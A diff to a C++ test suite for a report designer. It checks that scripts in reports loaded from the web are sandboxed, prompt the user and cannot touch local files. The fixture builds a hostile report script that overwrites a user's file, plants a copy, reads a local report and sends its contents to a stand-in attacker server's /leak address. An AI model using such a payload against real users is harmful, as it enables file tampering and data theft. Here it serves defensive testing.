@@ -4,9 +4,20 @@
 // script tries to overwrite a file of the user's, read a local report and
 // send what it read to the attacker. Real designer, real grid, real server.
 
+#include "designer/grid/Tessel.h"
+#include "designer/grid/TesselCell.h"
+#include "designer/report/PlinthView.h"
+#include "platform/ui/ChildFrame.h"
+#include "platform/ui/DialogResults.h"
+#include "platform/ui/MdiFrame.h"
+#include "platform/ui/TestHook.h"
 #include "tests/designer/app/AppFixture.h"
 #include "tests/support/EventLoop.h"
 #include "tests/support/FileContent.h"
+
+#include <QAbstractScrollArea>
+#include <QApplication>
+#include <QMouseEvent>
 
 #include <httplib.h>
 
@@ -49,12 +60,26 @@ std::string Attribute(const std::string& text)
     return escaped;
 }
 
-// A one-cell report whose cell (1, 1) carries the script.
-std::string ReportWithScript(const std::string& script)
+// A one-cell report whose cell (1, 1) carries the script, as a Button when asked.
+std::string ReportWithScript(const std::string& script, bool button = false)
 {
     return "<?xml version='1.0' encoding='gb2312'?>\n<TesselReport version='1.0' rows='3' cols='3'>\n"
-           "<Cell row='1' col='1' text='web' script='"
-        + Attribute(script) + "'/>\n</TesselReport>\n";
+           "<Cell row='1' col='1' text='web' "
+        + std::string(button ? "type='Button' " : "") + "script='" + Attribute(script) + "'/>\n</TesselReport>\n";
+}
+
+// A left click at the top-left corner of cell A1 of a grid shown without its ruler.
+void ClickFirstCell(CPlinthView& view)
+{
+    view.GetGrid().SetRuler(false);
+    QWidget* target = view.findChild<QAbstractScrollArea*>()->viewport();
+    const QPointF point(5, 5);
+    QMouseEvent press(
+        QEvent::MouseButtonPress, point, target->mapToGlobal(point), Qt::LeftButton, Qt::LeftButton, Qt::NoModifier);
+    QApplication::sendEvent(target, &press);
+    QMouseEvent release(
+        QEvent::MouseButtonRelease, point, target->mapToGlobal(point), Qt::LeftButton, Qt::NoButton, Qt::NoModifier);
+    QApplication::sendEvent(target, &release);
 }
 
 class RemoteContentTest : public apptest::AppFixture {
@@ -68,7 +93,9 @@ protected:
         m_victim = m_folder / "Budget.orn";
         test::WriteFile(m_victim, "the user's own report");
         m_secret = m_folder / "Secret.orn";
-        test::WriteFile(m_secret, ReportWithScript(""));
+        test::WriteFile(m_secret,
+            "<?xml version='1.0' encoding='gb2312'?>\n<TesselReport version='1.0' rows='3' cols='3'>\n"
+            "<Cell row='1' col='1' text='secret'/>\n</TesselReport>\n");
 
         m_server.set_logger([this](const httplib::Request& request, const httplib::Response&) {
             std::lock_guard lock(m_mutex);
@@ -79,6 +106,9 @@ protected:
         });
         m_server.Get("/evil.orn", [this](const httplib::Request&, httplib::Response& response) {
             response.set_content(ReportWithScript(EvilScript()), "text/xml");
+        });
+        m_server.Get("/button.orn", [this](const httplib::Request&, httplib::Response& response) {
+            response.set_content(ReportWithScript(CountingEvilScript(), true), "text/xml");
         });
         m_server.Get("/second.orn", [](const httplib::Request&, httplib::Response& response) {
             response.set_content(ReportWithScript(""), "text/xml");
@@ -96,14 +126,28 @@ protected:
         m_thread.join();
     }
 
-    std::string Base() const { return "http://127.0.0.1:" + std::to_string(m_port); }
+    // The attacker's server; under another host name it is another origin.
+    std::string Base(const char* host = "127.0.0.1") const
+    {
+        return std::string("http://") + host + ":" + std::to_string(m_port);
+    }
     // Overwrites the user's file, plants a copy of itself, reads a local
-    // report and sends its text out.
+    // report and sends its text to another origin.
     std::string EvilScript() const
     {
         return "Tessel.SaveFile('" + m_victim.string() + "');" + "Tessel.SaveFile('"
             + (m_folder / "Planted.orn").string() + "');" + "var read = Tessel.OpenFile('" + m_secret.string() + "');"
-            + "Tessel.ImportXML('" + Base() + "/leak?read=' + read + '&text=' + Tessel.GetCell(1, 1).Text);";
+            + "Tessel.ImportXML('" + Base("localhost") + "/leak?read=' + read + '&text=' + Tessel.GetCell(1, 1).Text);";
+    }
+    // Marks the click in cell (2, 2), then tries what EvilScript tries.
+    std::string CountingEvilScript() const
+    {
+        return "var count = Tessel.GetCell(2, 2); count.Text = count.Text + 'x';" + EvilScript();
+    }
+    CPlinthView* ActiveView() const
+    {
+        ui::CChildFrame* child = app->GetMainWnd()->MDIGetActive();
+        return child ? dynamic_cast<CPlinthView*>(child->GetActiveView()) : nullptr;
     }
     bool Requested(const std::string& path)
     {
@@ -150,6 +194,56 @@ TEST_F(RemoteContentTest, ANewsPageCannotRunAWebReportsScript)
     EXPECT_NE(errors.find("Plinth: the page " + Base() + "/verup/NewsTip.asp may not run ID_SCRIPT_CELL_RUN\n"),
         std::string::npos)
         << errors;
+}
+
+// A Button of a report from the web: the user is asked once per window, in
+// the user's language; the script, allowed, changes the report and nothing
+// else; refused, it does not run at all.
+TEST_F(RemoteContentTest, AWebReportsButtonAsksOnceAndItsScriptStaysInTheReport)
+{
+    ASSERT_TRUE(Start());
+    for (const bool allow : { true, false }) {
+        SCOPED_TRACE(allow ? "allowed" : "refused");
+        SetLanguage(allow ? "en_US.UTF-8" : "zh_CN.UTF-8");
+        std::vector<std::string> questions;
+        ui::CTestHook hook([&](ui::CModalWindow& window) {
+            questions.push_back(window.Text());
+            window.Press(allow ? IDYES : IDNO);
+        });
+        // A new window each time: the same address would bring the first one forward.
+        ASSERT_NE(app->OpenDocumentFile(Base() + "/button.orn?" + (allow ? "allow" : "refuse")), nullptr);
+        CPlinthView* view = ActiveView();
+        ASSERT_NE(view, nullptr);
+        ClickFirstCell(*view);
+        ClickFirstCell(*view);
+        ASSERT_EQ(questions.size(), 1u);
+        const std::string asks = (allow ? "This report comes from " : "此报表来自 ") + Base();
+        EXPECT_NE(questions[0].find(asks), std::string::npos) << questions[0];
+        EXPECT_EQ(view->GetGrid().GetCell(2, 2).GetString(CTesselCell::MemberText), allow ? "xx" : "");
+        // The script could not swap the report for a local one.
+        EXPECT_EQ(view->GetGrid().GetCell(1, 1).GetString(CTesselCell::MemberText), "web");
+        ExpectNothingWrittenReadOrSent();
+    }
+}
+
+// A local report's Button script keeps the whole grid and asks nothing.
+TEST_F(RemoteContentTest, ALocalReportsButtonScriptStillSavesWhereItIsTold)
+{
+    const fs::path local = m_folder / "Local.orn";
+    const fs::path saved = m_folder / "Saved.orn";
+    test::WriteFile(local, ReportWithScript("Tessel.SaveFile('" + saved.string() + "');", true));
+    ASSERT_TRUE(Start());
+    int questions = 0;
+    ui::CTestHook hook([&](ui::CModalWindow& window) {
+        ++questions;
+        window.Press(IDNO);
+    });
+    ASSERT_NE(app->OpenDocumentFile(local.string()), nullptr);
+    CPlinthView* view = ActiveView();
+    ASSERT_NE(view, nullptr);
+    ClickFirstCell(*view);
+    EXPECT_EQ(questions, 0);
+    EXPECT_TRUE(fs::exists(saved));
 }
 
 } // namespace
